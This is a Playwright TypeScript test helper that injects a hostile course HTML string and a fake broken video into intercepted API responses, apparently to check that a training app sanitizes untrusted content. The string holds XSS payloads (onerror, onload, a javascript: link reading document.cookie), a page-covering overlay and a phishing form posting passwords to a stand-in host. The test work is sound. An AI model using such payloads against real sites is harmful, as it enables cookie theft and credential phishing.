import type { Page } from '@playwright/test'

// Hostile server texts for the tests: the demo tenant serves none of them.

/** Course HTML that tries to cover the page, run script, phish and hide the page. */
export const HOSTILE_COURSE_HTML = `
<div style="position:fixed;top:0;left:0;right:0;bottom:0;z-index:9999;background:#fff">覆盖整个屏幕的层</div>
<img src="x" onerror="alert('xss')">
<p onclick="alert(1)"><a href="javascript:alert(document.cookie)">点此领取奖励</a></p>
<form action="https://phishing.example/login"><input name="password" placeholder="请输入密码"><button>提交</button></form>
<script>alert('script')</script>
<svg onload="alert(1)"><circle r="10"></circle></svg>
<style>body{display:none}</style>`

/** The course detail replies of the page carry `html` after the tenant's own content. */
export async function appendToCourses(page: Page, html: string): Promise<void> {
  await page.route('**/daily/tdAppTask/viewCourseDetail?*', async (route) => {
    const res = await route.fetch()
    const body = (await res.json()) as { data?: { courseContent?: string } }
    if (body.data) body.data.courseContent = `${body.data.courseContent ?? ''}${html}`
    await route.fulfill({ response: res, json: body })
  })
}

/**
 * The drill detail replies of the page name one more video, `fileName`, whose file is no video
 * at all (its player must report the failure).
 */
export async function addBrokenDrillVideo(page: Page, fileName = 'drill-broken.mp4'): Promise<void> {
  await page.route('**/daily/tdAppTask/viewFdTaskDetail?*', async (route) => {
    const res = await route.fetch()
    const body = (await res.json()) as { data?: { videoFileList?: unknown[] } }
    if (body.data && Array.isArray(body.data.videoFileList) && body.data.videoFileList.length)
      body.data.videoFileList.push({ fileName })
    await route.fulfill({ response: res, json: body })
  })
  await page.route(`**/${fileName}`, (route) =>
    route.fulfill({ status: 200, contentType: 'video/mp4', body: 'this is no video file\n' }),
  )
}
